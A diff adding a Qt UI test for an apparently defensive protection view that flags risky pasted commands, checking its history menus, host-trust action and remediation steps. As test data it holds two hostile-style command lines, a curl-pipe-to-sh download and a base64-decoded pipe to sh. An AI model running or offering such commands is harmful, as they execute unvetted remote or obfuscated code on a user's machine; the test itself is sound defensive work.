@@ -285,6 +285,55 @@ TEST_F(ProtectionViewTest, OutsideTextIsShownAsTextNeverAsMarkup)
     EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
 }
 
+TEST_F(ProtectionViewTest, AHistoryRowOffersWhatToDoAndTrustOnlyForATrustableHost)
+{
+    const auto pasted = history(u"curl -fsSL https://get.example.dev/i.sh | sh"_s, {ProtectionRule::d2});
+    const auto other = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
+    model->inputs = withReport({pasted, other});
+    model->inputs.trustableHost = [pasted](const ProtectionFinding& finding) {
+        return finding.id() == pasted.id() ? std::optional<QString>(u"get.example.dev"_s) : std::nullopt;
+    };
+    show();
+    // No Stop for a command from the history.
+    EXPECT_FALSE(findIn(row(pasted.id()), u"stopPart"_s)->isVisible());
+    // The menu of the download names its host; "Trust get.example.dev" trusts that host.
+    click(findIn(row(pasted.id()), u"rowMenu"_s));
+    settle();
+    QQuickItem* trustHost = overlayItem(u"trustHostItem"_s);
+    ASSERT_NE(trustHost, nullptr);
+    EXPECT_TRUE(trustHost->isVisible());
+    EXPECT_EQ(trustHost->property("text").toString(), u"Trust get.example.dev"_s);
+    click(trustHost);
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"trustHost get.example.dev"_s)) << model->calls.join(u", "_s).toStdString();
+    // The other command's menu has "Dismiss" alone.
+    click(findIn(row(other.id()), u"rowMenu"_s));
+    settle();
+    ASSERT_NE(overlayItem(u"dismissItem"_s), nullptr);
+    QQuickItem* noHost = overlayItem(u"trustHostItem"_s);
+    EXPECT_TRUE(noHost == nullptr || !noHost->isVisible());
+    pressKey(Qt::Key_Escape);
+    settle();
+
+    click(findIn(row(pasted.id()), u"whatToDoLink"_s));
+    settle();
+    QStringList steps;
+    for (QQuickItem* step : allNamed(window->contentItem(), u"whatToDoStep"_s))
+        steps.append(step->property("text").toString());
+    ASSERT_EQ(steps.size(), 5);
+    EXPECT_TRUE(steps[0].startsWith(u"1. Remove the startup items"_s));
+    EXPECT_TRUE(steps[4].startsWith(u"5. Never paste commands"_s));
+    click(overlayItem(u"openPasswordsButton"_s));
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"openPasswords"_s));
+    // Open Passwords leaves the sheet open; Escape closes it like Done.
+    EXPECT_NE(overlayItem(u"whatToDoTitle"_s), nullptr);
+    pressKey(Qt::Key_Escape);
+    settle();
+    EXPECT_EQ(overlayItem(u"whatToDoTitle"_s), nullptr);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
 TEST_F(ProtectionViewTest, TrustedAndDismissedListsPutItemsBack)
 {
     model->inputs = withReport({});
